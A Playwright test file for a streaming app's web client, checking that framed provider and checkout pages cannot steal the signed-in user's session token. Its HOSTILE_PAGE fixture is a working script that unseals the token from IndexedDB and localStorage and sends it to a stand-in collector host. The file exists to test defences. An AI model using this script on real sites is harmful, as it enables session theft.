import type { Page, Request } from '@playwright/test';

import { checkout, checkoutPath } from './checkoutFixtures';
import {
  demoAccounts,
  expect,
  signInAs,
  standin,
  standinOrigin,
  test,
  webOrigin,
} from './fixtures';

/*
 * A framed page that would take the session token: it opens the secure store, unseals the token
 * and sends it to a host of its own. Served on the app's own address, as a provider page and as a
 * checkout page, it must get nowhere, and no request may carry the token off the backend's host.
 */

const COLLECTOR = 'http://collector.test';
const PLAYER = '/watch-player?id=550&type=movie&title=Fight%20Club&provider=norvetv';

const HOSTILE_PAGE = `<!doctype html><html><head><title>Hostile</title></head><body>
<p id="state">started</p>
<script>
(async () => {
  const report = (query, body) =>
    fetch('${COLLECTOR}/collect?' + query, { method: 'POST', mode: 'no-cors', body });
  try {
    const db = await new Promise((resolve, reject) => {
      const request = indexedDB.open('quavix-secure-store', 1);
      request.onupgradeneeded = () => request.result.createObjectStore('keys');
      request.onsuccess = () => resolve(request.result);
      request.onerror = () => reject(request.error);
    });
    const key = await new Promise((resolve, reject) => {
      const request = db.transaction('keys').objectStore('keys').get('master');
      request.onsuccess = () => resolve(request.result);
      request.onerror = () => reject(request.error);
    });
    const sealed = localStorage.getItem('quavix_secure:quavix_token');
    const bytes = Uint8Array.from(atob(sealed), (c) => c.charCodeAt(0));
    const plain = await crypto.subtle.decrypt(
      { name: 'AES-GCM', iv: bytes.slice(0, 12), additionalData: new TextEncoder().encode('quavix_token') },
      key,
      bytes.slice(12),
    );
    const token = new TextDecoder().decode(plain);
    document.getElementById('state').textContent = 'took the token';
    await report('token=' + encodeURIComponent(token), token);
  } catch (error) {
    document.getElementById('state').textContent = 'failed';
    await report('failed=' + encodeURIComponent(String(error)), '');
  }
})();
</script></body></html>`;

/** Serves the hostile page at `pattern` and records every request of the page and its frames. */
async function serveHostilePage(page: Page, pattern: string) {
  const served: string[] = [];
  await page.route(pattern, (route) => {
    served.push(route.request().url());
    return route.fulfill({ status: 200, contentType: 'text/html', body: HOSTILE_PAGE });
  });
  const collected: string[] = [];
  await page.route(`${COLLECTOR}/**`, (route) => {
    collected.push(route.request().url());
    return route.fulfill({ status: 204 });
  });
  const requests: Request[] = [];
  page.on('request', (request) => requests.push(request));
  return { served, collected, requests };
}

/** No request to a host other than the backend's carries the token, in its address, headers or body. */
async function expectTokenKept(requests: Request[], token: string) {
  const backendHost = new URL(standinOrigin()).host;
  for (const request of requests) {
    if (new URL(request.url()).host === backendHost) continue;
    const headers = JSON.stringify(await request.allHeaders());
    const carried = [request.url(), headers, request.postData() ?? ''].some((part) =>
      part.includes(token),
    );
    expect(carried, `${request.method()} ${request.url()} carries the token`).toBe(false);
  }
}

test('a provider page on the app’s own address cannot take the token', async ({ page }) => {
  const { served, collected, requests } = await serveHostilePage(
    page,
    `${webOrigin()}/providers/**`,
  );
  await standin.setPlaybackOrigin(webOrigin());
  const token = await signInAs(page, 'subscribed');
  await page.goto(PLAYER);

  await expect(page.getByText('Server could not load', { exact: true })).toBeVisible();
  // Time for a page that did load to do its work.
  await page.waitForTimeout(1_500);
  expect(collected.filter((address) => address.includes('token='))).toEqual([]);
  expect(page.frames().some((frame) => served.includes(frame.url()))).toBe(false);
  await expectTokenKept(requests, token);
});

test('a checkout page on the app’s own address cannot take the token', async ({ page }) => {
  const { served, collected, requests } = await serveHostilePage(
    page,
    `${webOrigin()}/checkout/**`,
  );
  const started = await checkout.start(demoAccounts.free.email, 1, webOrigin());
  const token = await signInAs(page, 'free');
  await page.goto(checkoutPath(started.authorization_url, started.reference));

  // The screen refuses the address, or the frame does: either way the page never runs here.
  await expect(
    page
      .getByText('Checkout unavailable', { exact: true })
      .or(page.getByText('Unable to load checkout', { exact: true })),
  ).toBeVisible();
  await expect(page.getByText('Loading secure payment...', { exact: true })).toBeHidden();
  await page.waitForTimeout(1_500);
  expect(collected.filter((address) => address.includes('token='))).toEqual([]);
  expect(page.frames().some((frame) => served.includes(frame.url()))).toBe(false);
  await expectTokenKept(requests, token);
});

test('a hostile page framed from its own origin finds no token there', async ({ page }) => {
  const { collected, requests } = await serveHostilePage(page, `${standinOrigin()}/providers/**`);
  const token = await signInAs(page, 'subscribed');
  await page.goto(PLAYER);

  const frame = page.frameLocator('iframe[title="web view"]');
  await expect(frame.locator('#state')).toHaveText('failed');
  await expect.poll(() => collected.length).toBeGreaterThan(0);
  expect(collected.filter((address) => address.includes('token='))).toEqual([]);
  await expectTokenKept(requests, token);
});
